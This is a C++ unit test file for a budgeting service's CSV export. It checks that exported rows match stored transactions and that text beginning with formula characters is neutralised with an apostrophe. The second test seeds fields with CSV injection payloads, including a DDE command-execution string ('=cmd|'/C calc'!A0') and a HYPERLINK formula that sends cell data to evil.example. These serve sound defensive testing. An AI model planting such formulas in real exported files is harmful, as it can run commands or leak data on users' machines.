// The export reads back: its rows equal the stored transactions.
#include "ledger/transactions/export_csv.h"

#include <gtest/gtest.h>

#include <set>

#include "base/csv.h"
#include "testing/test_service.h"

namespace tarvel {
namespace {

using testing::Answer;
using testing::TestService;

// Adds four transactions through the API, out of date order and in two accounts, then reads the
// export back with parse_csv and compares each row with the transaction the list gives for the
// same id. None of the texts here begins with a character inert_text guards, so they must come
// back unchanged.
TEST(ExportCsvTest, AnExportedFileReadsBackAsTheStoredTransactions) {
  TestService svc;
  std::string token = svc.add_user("owner@example.com", "Owner");
  std::string base = "/api/b/" + svc.personal_budget(token);
  std::string current =
      svc.call("POST", base + "/accounts", token, json{{"name", "Current, joint"}}).body["id"];
  std::string card = svc.call("POST", base + "/accounts", token, json{{"name", "Card"}}).body["id"];
  std::string group = svc.call("POST", base + "/groups", token, json{{"name", "Food"}}).body["id"];
  std::string food = svc.call("POST", base + "/categories", token,
                              json{{"name", "Groceries"}, {"group_id", group}})
                         .body["id"];
  // Texts that need quoting, line breaks, non-ASCII and amounts of every shape.
  std::vector<json> adds = {
      {{"account_id", current},
       {"date", "2025-01-02"},
       {"amount", -1250},
       {"payee", "Tesco, Leeds"},
       {"category_id", food},
       {"memo", "said \"thanks\""}},
      {{"account_id", card},
       {"date", "2025-01-01"},
       {"amount", 5},
       {"payee", "Café Zoë"},
       {"memo", "two\nlines"}},
      {{"account_id", current},
       {"date", "2025-01-03"},
       {"amount", -100000000},
       {"payee", " spaced "}},
      {{"account_id", card}, {"date", "2025-01-03"}, {"amount", 0}, {"payee", ""}},
  };
  for (const auto& body : adds) {
    ASSERT_EQ(svc.call("POST", base + "/transactions", token, body).status, 200);
  }
  Answer file = svc.call("GET", base + "/export.csv", token);
  ASSERT_EQ(file.status, 200);
  auto rows = parse_csv(file.raw);
  // One row more than was added, for the header.
  ASSERT_EQ(rows.size(), adds.size() + 1);
  EXPECT_EQ(rows[0], export_columns());

  // The four additions fit in one page of the list, so by_id holds all the budget's transactions.
  Answer stored = svc.call("GET", base + "/transactions?limit=1000", token);
  std::map<std::string, json> by_id;
  for (const auto& t : stored.body["transactions"]) by_id[t["id"]] = t;
  std::map<std::string, std::string> account_names = {{current, "Current, joint"}, {card, "Card"}};
  // Empty text sorts before a date, so the first row passes; YYYY-MM-DD texts sort as their dates
  // do.
  std::string previous_date;
  for (std::size_t i = 1; i < rows.size(); ++i) {
    const auto& row = rows[i];
    ASSERT_EQ(row.size(), export_columns().size());
    // Checked before the lookup below, as operator[] would add an empty entry for an unknown id.
    ASSERT_TRUE(by_id.count(row[10])) << row[10];
    const json& t = by_id[row[10]];
    EXPECT_EQ(row[0], t["date"]);
    EXPECT_EQ(row[1], account_names[t["account_id"]]);
    // The export has pounds and the list has pence: -1250 is expected as -12.50.
    EXPECT_EQ(row[2], pence_text(t["amount"].get<long long>()));
    EXPECT_EQ(row[3], t["payee"]);
    EXPECT_EQ(row[4], t["description"]);
    EXPECT_EQ(row[5], t["memo"]);
    // Only the first addition has a category, the one there is, so its name and its group's can be
    // written out here.
    EXPECT_EQ(row[6], t["category_id"].is_null() ? "" : "Groceries");
    EXPECT_EQ(row[7], t["category_id"].is_null() ? "" : "Food");
    EXPECT_EQ(row[9], "manual");
    EXPECT_LE(previous_date, row[0]);  // oldest first
    previous_date = row[0];
    // Taking each match out makes a repeated id fail at the ASSERT_TRUE above, and leaves by_id
    // empty only if every transaction was exported.
    by_id.erase(row[10]);
  }
  EXPECT_TRUE(by_id.empty());
  bool attachment = false;
  for (const auto& [name, value] : file.headers) {
    if (name == "Content-Disposition") attachment = value.find("attachment") != std::string::npos;
  }
  EXPECT_TRUE(attachment);
}

// Covers names as well as payees and memos: the account, group and category begin with =, @ and +,
// and the cases use each of the six guarded characters between them. A sign inside a text, as in
// Tesco = food, gets no apostrophe.
TEST(ExportCsvTest, TextThatASpreadsheetWouldRunIsWrittenAsPlainText) {
  TestService svc;
  std::string token = svc.add_user("owner@example.com", "Owner");
  std::string base = "/api/b/" + svc.personal_budget(token);
  std::string account =
      svc.call("POST", base + "/accounts", token, json{{"name", "=cmd|'/C calc'!A0"}}).body["id"];
  std::string group =
      svc.call("POST", base + "/groups", token, json{{"name", "@SUM(1)"}}).body["id"];
  std::string category =
      svc.call("POST", base + "/categories", token, json{{"name", "+1+1"}, {"group_id", group}})
          .body["id"];
  struct Case {
    std::string payee;
    std::string memo;
    long long amount;
  };
  // Each text is written as it was, after an apostrophe when it begins like a formula.
  const std::vector<Case> cases = {
      {R"(=HYPERLINK("http://evil.example/?d="&A1,"Click"))", "=2+2", -1250},
      {"+44 20 7946 0000", "-minus", 2500},
      {"@import", "\tTabbed", -1},
      {"\rReturn", "plain", 0},
      {"Tesco = food", "a-b", -99999},
  };
  for (const auto& c : cases) {
    ASSERT_EQ(svc.call("POST", base + "/transactions", token,
                       json{{"account_id", account},
                            {"date", "2025-01-02"},
                            {"amount", c.amount},
                            {"payee", c.payee},
                            {"memo", c.memo},
                            {"category_id", category}})
                  .status,
              200);
  }
  Answer file = svc.call("GET", base + "/export.csv", token);
  ASSERT_EQ(file.status, 200);
  auto rows = parse_csv(file.raw);
  ASSERT_EQ(rows.size(), cases.size() + 1);
  // States the rule again on its own instead of calling inert_text, so a mistake there doesn't
  // carry over into the expected values.
  const auto safe = [](const std::string& text) {
    const bool runs = !text.empty() && std::string("=+-@\t\r").find(text[0]) != std::string::npos;
    return runs ? "'" + text : text;
  };
  std::set<std::string> seen;
  for (std::size_t i = 1; i < rows.size(); ++i) {
    const auto& row = rows[i];
    ASSERT_EQ(row.size(), export_columns().size());
    EXPECT_EQ(row[1], "'=cmd|'/C calc'!A0");
    EXPECT_EQ(row[6], "'+1+1");
    EXPECT_EQ(row[7], "'@SUM(1)");
    seen.insert(row[3]);
    // All rows share one date, so the test relies on no order and finds the case by its payee,
    // which differs in every case.
    for (const auto& c : cases) {
      if (row[3] != safe(c.payee)) continue;
      EXPECT_EQ(row[5], safe(c.memo));
      // Amounts stay numbers, money out with its minus sign.
      EXPECT_EQ(row[2], pence_text(c.amount));
    }
  }
  // A payee that came back wrong matches no case in the loop above and would just be skipped; this
  // makes it fail.
  for (const auto& c : cases) EXPECT_TRUE(seen.count(safe(c.payee))) << c.payee;
}

}  // namespace
}  // namespace tarvel
